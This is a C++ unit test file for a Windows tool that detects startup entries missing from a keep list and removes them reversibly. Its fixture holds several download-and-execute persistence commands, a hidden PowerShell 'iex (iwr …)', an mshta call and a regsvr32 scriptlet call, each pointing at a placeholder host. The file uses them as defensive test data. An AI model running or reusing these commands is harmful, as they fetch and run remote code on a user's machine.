// Every command that starts and is not kept: check names it whatever it names, list /all shows
// it, and clean /strict takes it, backed up, so that undo puts it back. Plain clean keeps the
// scanner's rule.
#include <gtest/gtest.h>

#include <optional>
#include <string>
#include <vector>

#include "platform/text.h"
#include "reversible_clean/startup_backup.h"
#include "setup_cli/inventory.h"
#include "tests/setup_cli/cli_fixture.h"

namespace {

constexpr char kHkcuRun[] = "HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\CurrentVersion\\Run";
constexpr char kRunOnce[] = "Software\\Microsoft\\Windows\\CurrentVersion\\RunOnce";
constexpr char kRunServices[] = "SOFTWARE\\Microsoft\\Windows\\CurrentVersion\\RunServices";

// The commands unwanted software persists with: none names one of the ten extensions, or one
// carries a protected word, or a line end.
struct TCommand {
  const char* label;
  const char* text;
  bool keepable;  // a keep list can name it (one line)
};
constexpr TCommand kCommands[] = {
    {"powershell", "powershell -w hidden -c \"iex (iwr http://x/a)\"", true},
    {"rundll32", "rundll32 C:\\x\\evil.dll,Go", true},
    {"mshta", "mshta http://x/a.hta", true},
    {"regsvr32", "regsvr32 /s /i:http://x/a.sct scrobj.dll", true},
    {"a .com program", "C:\\x\\evil.com", true},
    {"a script", "C:\\x\\evil.ps1", true},
    {"a protected word as a switch", "C:\\x\\evil.exe --explorer", true},
    {"a protected word on the way", "C:\\orvella\\..\\x\\evil.exe", true},
    {"a line end", "C:\\x\\evil.exe\r\nC:\\x\\other.exe", false},
};

// Where a command is put: a Run key or a subkey, in one view or the other.
struct TPlace {
  const char* label;
  TRootKey root;
  std::string path;
  TRegistryView view;
  std::string key_text;  // as the lines name the key, view and all
};

std::vector<TPlace> Places() {
  return {
      {"HKCU Run", TRootKey::CurrentUser, kRunKey, TRegistryView::Only64Bit, std::string(kHkcuRun) + " (64-bit view)"},
      {"HKLM Run, 32-bit view", TRootKey::LocalMachine, kRunKey, TRegistryView::Only32Bit,
       "HKEY_LOCAL_MACHINE\\Software\\Wow6432Node\\Microsoft\\Windows\\CurrentVersion\\Run (32-bit view)"},
      {"HKLM RunOnce subkey", TRootKey::LocalMachine, std::string(kRunOnce) + "\\Sub", TRegistryView::Only64Bit,
       "HKEY_LOCAL_MACHINE\\" + std::string(kRunOnce) + "\\Sub (64-bit view)"},
      {"HKCU Run subkey", TRootKey::CurrentUser, std::string(kRunKey) + "\\Sub", TRegistryView::Only32Bit,
       std::string(kHkcuRun) + "\\Sub (64-bit view)"},
  };
}

class StrictTest : public CommandLineTest {
 protected:
  void SetUp() override {
    CommandLineTest::SetUp();
    files_.AddFolder("E:\\deploy");
  }

  void Keep(const std::vector<std::string>& rows) {
    std::string text;
    for (const std::string& row : rows) text += row + "\r\n";
    files_.PutFile(kKeep, text);
  }

  static void Remove(TRootKey root, const std::string& path, const std::string& name, TRegistryView view) {
    auto key = Registry().OpenKey(root, path, TKeyAccess::ReadWrite, view);
    ASSERT_TRUE(key.Ok());
    ASSERT_FALSE(key.value->DeleteValue(name).Failed());
  }

  // The lines that name the value.
  static TLines Naming(const std::string& out, const std::string& value) {
    TLines naming;
    for (const std::string& line : CrLfLines(out)) {
      if (line.find(value) != std::string::npos) naming.push_back(line);
    }
    return naming;
  }

  // The backup file a clean names in its last line.
  std::string BackupOf(const std::string& out) {
    const std::string marker = "undo \"";
    const auto at = out.rfind(marker);
    if (at == std::string::npos) return {};
    return out.substr(at + marker.size(), out.find('"', at + marker.size()) - at - marker.size());
  }
};

TEST_F(StrictTest, EveryCommandNotKeptIsADifferenceThatAStrictCleanTakes) {
  int minute = 0;
  for (const TPlace& place : Places()) {
    for (const TCommand& command : kCommands) {
      SCOPED_TRACE(std::string(place.label) + ": " + command.label);
      // A backup's name of its own for each clean (the test's random source repeats soon).
      clock_.Set({2026, 12, 15, 10, minute++, 0, 60});
      Keep({});
      PutRegistryText(registry_, place.root, place.path, "Evil", command.text, place.view);
      const std::string named = place.key_text + " \"Evil\"";

      EXPECT_EQ(Run({"check"}), TExitCode::Differs);
      const TLines check = Naming(output_.out, named);
      ASSERT_EQ(check.size(), 1u) << output_.out;

      ASSERT_EQ(Run({"clean", "/strict", "/dryrun"}), TExitCode::Done) << output_.out;
      EXPECT_EQ(Naming(output_.out, named).size(), 1u) << output_.out;
      EXPECT_TRUE(Naming(output_.out, named)[0].starts_with("Delete " + named)) << output_.out;

      // Plain clean keeps the scanner's rule: it leaves every one of these.
      ASSERT_EQ(Run({"clean"}), command.keepable ? TExitCode::Done : TExitCode::Incomplete) << output_.out;
      EXPECT_TRUE(RegistryValueExists(registry_, place.root, place.path, "Evil", place.view));

      ASSERT_EQ(Run({"clean", "/strict"}), TExitCode::Done) << output_.out << output_.err;
      EXPECT_FALSE(RegistryValueExists(registry_, place.root, place.path, "Evil", place.view));
      EXPECT_EQ(Run({"check"}), TExitCode::Done) << output_.out;
      ASSERT_EQ(Run({"clean", "/strict"}), TExitCode::Done);  // nothing left to clean
      EXPECT_EQ(CrLfLines(output_.out), (TLines{"Nothing to clean."}));
    }
  }
}

TEST_F(StrictTest, UndoOfAStrictCleanPutsEveryValueBackExactly) {
  Keep({});
  for (const TCommand& command : kCommands) {
    PutRegistryText(registry_, TRootKey::CurrentUser, kRunKey, command.label, command.text);
  }
  ASSERT_EQ(Run({"clean", "/strict"}), TExitCode::Done) << output_.err;
  const std::string backup = BackupOf(output_.out);
  ASSERT_FALSE(backup.empty()) << output_.out;
  for (const TCommand& command : kCommands) {
    EXPECT_FALSE(RegistryValueExists(registry_, TRootKey::CurrentUser, kRunKey, command.label)) << command.label;
  }
  ASSERT_EQ(Run({"undo", backup}), TExitCode::Done) << output_.err;
  for (const TCommand& command : kCommands) {
    SCOPED_TRACE(command.label);
    auto key = Registry().OpenKey(TRootKey::CurrentUser, kRunKey, TKeyAccess::Read, TRegistryView::Only64Bit);
    ASSERT_TRUE(key.Ok());
    const auto value = key.value->QueryValue(command.label);
    ASSERT_TRUE(value.Ok() && value.value);
    EXPECT_EQ(RegistryText(*value.value).value_or(""), command.text);
  }
}

TEST_F(StrictTest, AKeptCommandIsNoDifferenceAndStays) {
  for (const TPlace& place : Places()) {
    for (const TCommand& command : kCommands) {
      if (!command.keepable) continue;
      SCOPED_TRACE(std::string(place.label) + ": " + command.label);
      Keep({ToLowerAscii(command.text)});
      PutRegistryText(registry_, place.root, place.path, "Kept", command.text, place.view);
      EXPECT_EQ(Run({"check"}), TExitCode::Done) << output_.out;
      EXPECT_EQ(Run({"clean", "/strict", "/dryrun"}), TExitCode::Done);
      EXPECT_EQ(CrLfLines(output_.out).back(), "Nothing to clean.");
      EXPECT_EQ(Run({"clean", "/strict"}), TExitCode::Done);
      EXPECT_TRUE(RegistryValueExists(registry_, place.root, place.path, "Kept", place.view));
      // A keep list names a row in small letters: the text as written is another row.
      Keep({command.text});
      EXPECT_EQ(Run({"check"}), std::string(command.text) == ToLowerAscii(command.text) ? TExitCode::Done
                                                                                        : TExitCode::Differs);
      Remove(place.root, place.path, "Kept", place.view);
    }
  }
}

// What check says of each: what a clean does, and what a strict one does.
TEST_F(StrictTest, CheckSaysWhatEachCleanDoesWithAValue) {
  Keep({});
  struct TCase {
    const char* text;
    std::string line;
  };
  const std::string value = std::string(kHkcuRun) + " (64-bit view) \"V\"";
  const TCase cases[] = {
      {"powershell -c x", "Not kept (a clean leaves it: its command names no .exe program; clean /strict deletes it): " +
                              value + " = powershell -c x"},
      {"C:\\x\\evil.exe --explorer",
       "Not kept (a clean leaves it: its command contains \"explorer\", which a clean never touches; clean /strict "
       "deletes it): " + value + " = c:\\x\\evil.exe --explorer"},
      {"C:\\x\\evil.exe", "Delete " + value + " = C:\\x\\evil.exe"},
      {"C:\\x\\a.exe\nb", "Leave " + value + " and its program: its command holds a line end, which no keep list can name"},
  };
  for (const TCase& c : cases) {
    SCOPED_TRACE(c.text);
    PutRegistryText(registry_, TRootKey::CurrentUser, kRunKey, "V", c.text);
    EXPECT_EQ(Run({"check"}), TExitCode::Differs);
    EXPECT_EQ(CrLfLines(output_.out), (TLines{c.line}));
  }
}

// A value outside the Run keys cannot be deleted so that undo restores it: a strict clean leaves
// it, and check says so; so too through a registry link.
TEST_F(StrictTest, AValueAStrictCleanCannotTakeIsNamedWithWhy) {
  Keep({});
  // The file type's open command as Windows ships it is the system's own: no difference.
  PutRegistryText(registry_, TRootKey::LocalMachine, "SOFTWARE\\Classes\\exefile\\shell\\open\\command", "",
                  "\"%1\" %*");
  EXPECT_EQ(Run({"check"}), TExitCode::Done) << output_.out;
  EXPECT_EQ(Run({"clean", "/strict", "/dryrun"}), TExitCode::Done) << output_.out;
  EXPECT_EQ(CrLfLines(output_.out).back(), "Nothing to clean.");
  // Anything beside it is one.
  PutRegistryText(registry_, TRootKey::LocalMachine, "SOFTWARE\\Classes\\exefile\\shell\\open\\command", "",
                  "c:\\x\\evil.com \"%1\" %*");
  EXPECT_EQ(Run({"check"}), TExitCode::Differs);
  ASSERT_EQ(CrLfLines(output_.out).size(), 1u);
  EXPECT_NE(output_.out.find("clean /strict leaves it too: undo restores only the Run keys' entries"),
            std::string::npos)
      << output_.out;
  EXPECT_EQ(Run({"clean", "/strict", "/dryrun"}), TExitCode::Incomplete);
  // Kept, it is no difference.
  Keep({"c:\\x\\evil.com \"%1\" %*"});
  EXPECT_EQ(Run({"check"}), TExitCode::Done) << output_.out;

  Keep({});
  const std::string service = "SYSTEM\\CurrentControlSet\\Services\\Spooler";
  PutRegistryText(registry_, TRootKey::LocalMachine, service, "ImagePath", "spoolsv");
  registry_.AddLink(TRootKey::CurrentUser, std::string(kRunKey) + "\\Linked", TRootKey::LocalMachine, service);
  EXPECT_EQ(Run({"check"}), TExitCode::Differs);
  EXPECT_NE(output_.out.find("is a registry link to"), std::string::npos) << output_.out;
  EXPECT_EQ(Run({"clean", "/strict"}), TExitCode::Incomplete);
  EXPECT_TRUE(RegistryValueExists(registry_, TRootKey::LocalMachine, service, "ImagePath"));
}

// The product's own start entry, exactly as setup writes it, is the one exception; a command that
// merely looks like it is not.
TEST_F(StrictTest, OnlyTheProductsOwnStartEntryExactlyAsSetupWritesItIsLeftUnkept) {
  Keep({});
  struct TCase {
    const char* label;
    TRegistryView view;
    std::string name;
    std::string text;
    bool own;
  };
  const TCase cases[] = {
      {"as setup writes it", TRegistryView::Only32Bit, "orvellaserve", kServe, true},
      {"in other letter case", TRegistryView::Only32Bit, "OrvellaServe", "d:\\orvella\\ORVELLASERVE9X.EXE", true},
      {"in the 64-bit view", TRegistryView::Only64Bit, "orvellaserve", kServe, false},
      {"under another name", TRegistryView::Only32Bit, "orvellaserve2", kServe, false},
      {"another program", TRegistryView::Only32Bit, "orvellaserve", "C:\\x\\orvellaserve9x.exe", false},
      {"with more after it", TRegistryView::Only32Bit, "orvellaserve", std::string(kServe) + " /x", false},
  };
  for (const TCase& c : cases) {
    SCOPED_TRACE(c.label);
    PutRegistryText(registry_, TRootKey::LocalMachine, kRunServices, c.name, c.text, c.view);
    EXPECT_EQ(Run({"check"}), c.own ? TExitCode::Done : TExitCode::Differs) << output_.out;
    EXPECT_EQ(Run({"clean", "/strict"}), TExitCode::Done) << output_.err;
    EXPECT_EQ(RegistryValueExists(registry_, TRootKey::LocalMachine, kRunServices, c.name, c.view), c.own);
    if (c.own) Remove(TRootKey::LocalMachine, kRunServices, c.name, c.view);
  }
}

// list /all shows every command, marked apart from the form's rows; plain list is unchanged.
TEST_F(StrictTest, ListAllShowsEveryCommandAndPlainListDoesNot) {
  PutRegistryText(registry_, TRootKey::CurrentUser, kRunKey, "Ps", "PowerShell -w hidden");
  PutRegistryText(registry_, TRootKey::CurrentUser, kRunKey, "Tool", "c:\\tool.exe");
  PutRegistryText(registry_, TRootKey::CurrentUser, kRunKey, "Empty", "");
  ASSERT_EQ(Run({"list"}), TExitCode::Done);
  EXPECT_EQ(CrLfLines(output_.out), (TLines{"c:\\tool.exe"}));
  ASSERT_EQ(Run({"list", "/csv"}), TExitCode::Done);
  EXPECT_EQ(output_.out.find("powershell"), std::string::npos);
  ASSERT_EQ(Run({"list", "/all"}), TExitCode::Done);
  EXPECT_EQ(CrLfLines(output_.out), (TLines{"c:\\tool.exe", "powershell -w hidden"}));
  ASSERT_EQ(Run({"list", "/all", "/csv"}), TExitCode::Done);
  const TLines csv = CrLfLines(output_.out);
  ASSERT_EQ(csv.size(), 3u) << output_.out;
  EXPECT_EQ(csv[0], InventoryCsvHeader(TInventoryScope::All).substr(0, csv[0].size()));
  EXPECT_EQ(csv[2],
            "startup-other,powershell -w hidden," + std::string(kHkcuRun) + ",Ps,64,REG_SZ,,,,,,,logon.run,T1547.001,0");
}

TEST_F(StrictTest, CheckAllNamesUnkeptFolderItemsAndLogonTasksAndNeverServices) {
  Keep({"c:\\kept.exe"});
  sources_.folders.AddFolder(TStartupFolder::CurrentUser, u"C:\\Users\\op\\Startup");
  sources_.folders.PutShortcut(TStartupFolder::CurrentUser, u"evil.lnk", u"C:\\x\\evil.exe", u"");
  sources_.folders.PutShortcut(TStartupFolder::CurrentUser, u"kept.lnk", u"c:\\kept.exe", u"");
  sources_.tasks.AddTask("\\", {"Evil", true, {TTaskTriggerKind::Logon}, {{true, "c:\\x\\task.exe", ""}}});
  sources_.tasks.AddTask("\\", {"Off", false, {TTaskTriggerKind::Logon}, {{true, "c:\\x\\off.exe", ""}}});
  sources_.tasks.AddTask("\\", {"Kept", true, {TTaskTriggerKind::Boot}, {{true, "c:\\kept.exe", ""}}});
  sources_.services.AddService({"svc", "Svc", "c:\\x\\svc.exe", kServiceAutoStart});
  EXPECT_EQ(Run({"check"}), TExitCode::Done) << "without /all only the registry: " << output_.out;
  EXPECT_EQ(Run({"check", "/all"}), TExitCode::Differs) << output_.err;
  EXPECT_EQ(CrLfLines(output_.out),
            (TLines{"Not kept (a clean leaves it; clean /strict /all moves it into its backup): Startup folder item "
                    "\"C:\\Users\\op\\Startup\\evil.lnk\" = c:\\x\\evil.exe",
                    "Not kept (a clean leaves it; clean /strict /all switches it off): scheduled task \"\\Evil\" "
                    "(logon) = c:\\x\\task.exe"}));
}

// A shortcut that names no program (a shell item) had an empty row, which no keep list holds, so
// check /all named it on every run: its row is the shortcut itself, until a target is set.
TEST_F(StrictTest, AShortcutThatNamesNoProgramIsARowOfItsOwnThatAKeepListHolds) {
  sources_.folders.AddFolder(TStartupFolder::CurrentUser, u"C:\\Users\\op\\Startup");
  sources_.folders.PutShortcut(TStartupFolder::CurrentUser, u"Control Panel.lnk", u"", u"");
  const std::string row = "\"c:\\users\\op\\startup\\control panel.lnk\"";
  const std::string item = "Startup folder item \"C:\\Users\\op\\Startup\\Control Panel.lnk\" = ";
  const std::string not_kept = "Not kept (a clean leaves it; clean /strict /all moves it into its backup): ";
  Keep({});
  EXPECT_EQ(Run({"check", "/all"}), TExitCode::Differs) << output_.err;
  EXPECT_EQ(CrLfLines(output_.out), (TLines{not_kept + item + row}));

  Keep({row});
  EXPECT_EQ(Run({"check", "/all"}), TExitCode::Done) << output_.out << output_.err;

  sources_.folders.PutShortcut(TStartupFolder::CurrentUser, u"Control Panel.lnk", u"C:\\x\\panel.exe", u"");
  EXPECT_EQ(Run({"check", "/all"}), TExitCode::Differs) << "a target set later is another row";
  EXPECT_EQ(CrLfLines(output_.out), (TLines{not_kept + item + "c:\\x\\panel.exe"}));
}

// Without a keep list that can be read, nothing is compared with it: the list itself is named.
TEST_F(StrictTest, CheckAllWithoutAKeepListNamesOnlyThat) {
  sources_.folders.AddFolder(TStartupFolder::CurrentUser, u"C:\\Users\\op\\Startup");
  sources_.folders.PutShortcut(TStartupFolder::CurrentUser, u"evil.lnk", u"C:\\x\\evil.exe", u"");
  EXPECT_EQ(Run({"check", "/all"}), TExitCode::Differs);
  EXPECT_EQ(CrLfLines(output_.out), (TLines{"keep.ini \"D:\\Orvella\\keep.ini\" is missing"}));
}

// A source not read leaves check unable to say the workstation is as wanted.
TEST_F(StrictTest, CheckAllThatCannotReadASourceSaysSoAndIsNoAnswerOfCompliance) {
  Keep({});
  sources_.tasks.MakeUnavailable(static_cast<std::int32_t>(0x80041315u));
  EXPECT_EQ(Run({"check", "/all"}), TExitCode::NotReadWhole);
  EXPECT_EQ(output_.out, "");
  EXPECT_NE(output_.err.find("Not read: the scheduled tasks"), std::string::npos) << output_.err;
  PutRegistryText(registry_, TRootKey::CurrentUser, kRunKey, "New", "c:\\new.exe");
  EXPECT_EQ(Run({"check", "/all"}), TExitCode::Differs) << "a difference found is one";
}

}  // namespace

namespace {

using namespace std::string_literals;

// The in-memory Startup folder lists what it is told; the file of each item is put beside it in
// the in-memory disk, and taken from the listing when the clean has removed it from the disk.
class StrictAllTest : public StrictTest {
 protected:
  void SetUp() override {
    StrictTest::SetUp();
    sources_.folders.AddFolder(TStartupFolder::CurrentUser, u"C:\\Users\\op\\Startup");
    files_.AddFolder("C:\\Users\\op\\Startup");
  }
  void PutItem(const std::u16string& name, const std::u16string& target, const std::string& bytes) {
    sources_.folders.PutShortcut(TStartupFolder::CurrentUser, name, target, u"");
    files_.PutFile(ItemPath(name), bytes);
  }
  static std::string ItemPath(const std::u16string& name) {
    return "C:\\Users\\op\\Startup\\" + WideToUtf8(name);
  }
  // The listing follows the disk, as the shell's does.
  void SyncListing(const std::vector<std::u16string>& names) {
    for (const std::u16string& name : names) {
      if (!files_.FileExists(ItemPath(name))) sources_.folders.Remove(TStartupFolder::CurrentUser, name);
    }
  }
  std::string BackupPath() const {
    for (const std::string& path : files_.FilePaths()) {
      if (path.ends_with(".reg")) return path;
    }
    return "";
  }
};

const std::string kShortcut = "L\0\0\0\x01\x14\x02\0evil shortcut"s;

TEST_F(StrictAllTest, MovesUnkeptItemsSwitchesUnkeptTasksOffAndUndoPutsBothBack) {
  Keep({"c:\\kept.exe"});
  PutItem(u"evil.lnk", u"C:\\x\\evil.exe", kShortcut);
  PutItem(u"kept.lnk", u"c:\\kept.exe", "kept");
  sources_.tasks.AddTask("\\", {"Evil", true, {TTaskTriggerKind::Logon}, {{true, "c:\\x\\task.exe", ""}}});
  sources_.tasks.AddTask("\\", {"Kept", true, {TTaskTriggerKind::Boot}, {{true, "c:\\kept.exe", ""}}});
  sources_.tasks.AddTask("\\", {"Off", false, {TTaskTriggerKind::Logon}, {{true, "c:\\x\\off.exe", ""}}});

  const TLines steps = {"Move into the backup Startup folder item \"C:\\Users\\op\\Startup\\evil.lnk\" = c:\\x\\evil.exe",
                        "Switch off scheduled task \"\\Evil\" (logon) = c:\\x\\task.exe"};
  ASSERT_EQ(Run({"clean", "/strict", "/all", "/dryrun"}), TExitCode::Done) << output_.err;
  TLines dry = CrLfLines(output_.out);
  ASSERT_FALSE(dry.empty());
  dry.erase(dry.begin());  // the dry run's heading
  EXPECT_EQ(dry, steps);
  EXPECT_EQ(files_.Contents(ItemPath(u"evil.lnk")), kShortcut) << "a dry run changes nothing";

  ASSERT_EQ(Run({"clean", "/strict", "/all"}), TExitCode::Done) << output_.err;
  const std::string backup = BackupPath();
  ASSERT_FALSE(backup.empty());
  EXPECT_FALSE(files_.FileExists(ItemPath(u"evil.lnk")));
  EXPECT_TRUE(files_.FileExists(ItemPath(u"kept.lnk")));
  EXPECT_EQ(files_.Contents(backup.substr(0, backup.size() - 4) + ".item-1"), kShortcut);
  EXPECT_EQ(sources_.tasks.Enabled("\\Evil"), std::optional<bool>(false));
  EXPECT_EQ(sources_.tasks.Enabled("\\Kept"), std::optional<bool>(true));
  SyncListing({u"evil.lnk"});
  EXPECT_EQ(Run({"check", "/all"}), TExitCode::Done) << output_.out;

  ASSERT_EQ(Run({"undo", backup}), TExitCode::Done) << output_.err;
  EXPECT_EQ(CrLfLines(output_.out),
            (TLines{"Restored Startup folder item \"C:\\Users\\op\\Startup\\evil.lnk\"",
                    "Restored the state of scheduled task \"\\Evil\" (switched on)"}));
  EXPECT_EQ(files_.Contents(ItemPath(u"evil.lnk")), kShortcut) << "byte for byte";
  EXPECT_EQ(sources_.tasks.Enabled("\\Evil"), std::optional<bool>(true));
  // Again: the item is there with its bytes; a file made there since stays.
  ASSERT_EQ(Run({"undo", backup}), TExitCode::Done) << output_.err;
  EXPECT_NE(output_.out.find("Already there: Startup folder item"), std::string::npos) << output_.out;
  files_.PutFile(ItemPath(u"evil.lnk"), "made since");
  EXPECT_EQ(Run({"undo", backup}), TExitCode::Incomplete);
  EXPECT_NE(output_.err.find("a file of the name is there now, and stays"), std::string::npos) << output_.err;
  EXPECT_EQ(files_.Contents(ItemPath(u"evil.lnk")), "made since");
}

// What a clean does not move: an item that changed after the plan stays, a link is left.
TEST_F(StrictAllTest, AnItemThatIsALinkIsLeftAndSaidSo) {
  Keep({});
  sources_.folders.PutShortcut(TStartupFolder::CurrentUser, u"link.lnk", u"C:\\x\\evil.exe", u"");
  files_.PutFile("C:\\Users\\op\\secret.txt", "the user's");
  files_.PutLink(ItemPath(u"link.lnk"), "C:\\Users\\op\\secret.txt");
  EXPECT_EQ(Run({"clean", "/strict", "/all"}), TExitCode::Incomplete);
  EXPECT_NE(output_.out.find("Leave Startup folder item \"C:\\Users\\op\\Startup\\link.lnk\" = c:\\x\\evil.exe: it is a link"),
            std::string::npos)
      << output_.out;
  EXPECT_EQ(files_.Contents("C:\\Users\\op\\secret.txt"), "the user's");
}

// An ordinary user fills their Startup folder: the copies together stay within a backup's bound,
// and what would pass it is left and said so.
TEST_F(StrictAllTest, TheCopiesTogetherStayWithinTheBackupsBound) {
  Keep({});
  const std::string half(kMaxBackupBytes / 2 + 1, 'x');
  PutItem(u"a.lnk", u"C:\\x\\a.exe", half);
  PutItem(u"b.lnk", u"C:\\x\\b.exe", half);
  PutItem(u"c.lnk", u"C:\\x\\c.exe", "small");
  EXPECT_EQ(Run({"clean", "/strict", "/all"}), TExitCode::Incomplete);
  EXPECT_FALSE(files_.FileExists(ItemPath(u"a.lnk")));
  EXPECT_TRUE(files_.FileExists(ItemPath(u"b.lnk")));
  EXPECT_FALSE(files_.FileExists(ItemPath(u"c.lnk")));
  EXPECT_NE(output_.out.find("Leave Startup folder item \"C:\\Users\\op\\Startup\\b.lnk\" = c:\\x\\b.exe: the Startup "
                             "folder items a backup holds may take 64 MiB together"),
            std::string::npos)
      << output_.out.substr(0, 2000);
}

// The backup's notes are read as strictly as its values: a copy that is not the backup's own, an
// item outside the Startup folders, a note of another kind refuse the whole file.
TEST_F(StrictAllTest, UndoRefusesNotesThatNameWhatNoCleanTook) {
  Keep({});
  PutItem(u"evil.lnk", u"C:\\x\\evil.exe", kShortcut);
  ASSERT_EQ(Run({"clean", "/strict", "/all"}), TExitCode::Done) << output_.err;
  const std::string backup = BackupPath();
  const std::string original = *files_.Contents(backup);
  const auto hex = [](std::string_view text) {
    std::string digits;
    for (const char c : text) {
      constexpr char kDigits[] = "0123456789abcdef";
      digits.push_back(kDigits[static_cast<unsigned char>(c) >> 4]);
      digits.push_back(kDigits[c & 0x0F]);
    }
    return digits;
  };
  const std::string own = backup.substr(backup.rfind('\\') + 1, backup.size() - backup.rfind('\\') - 5) + ".item-1";
  const std::pair<std::string, std::string> notes[] = {
      {"; orvella-setup moved-file: " + hex("C:\\Windows\\System32\\x.dll") + " " + hex(own), "no item of a Startup folder"},
      {"; orvella-setup moved-file: " + hex(ItemPath(u"a.lnk")) + " " + hex("keep.ini"), "not one of its own"},
      {"; orvella-setup moved-file: " + hex(ItemPath(u"a.lnk")) + " " + hex("..\\x.item-1"), "cannot be read"},
      {"; orvella-setup moved-file: zz " + hex(own), "cannot be read"},
      {"; orvella-setup task-disabled: " + hex("NoLeadingSlash"), "cannot be read"},
      {"; orvella-setup run: " + hex("c:\\x.exe"), "a note of an unknown kind"},
  };
  for (const auto& [note, why] : notes) {
    SCOPED_TRACE(note);
    files_.PutFile(backup, original + note + "\r\n");
    EXPECT_EQ(Run({"undo", backup}), TExitCode::FileError);
    EXPECT_NE(output_.err.find(why), std::string::npos) << output_.err;
    EXPECT_NE(output_.err.find("Nothing was restored"), std::string::npos);
  }
  EXPECT_FALSE(files_.FileExists(ItemPath(u"evil.lnk"))) << "nothing of a refused file is put back";
}

}  // namespace
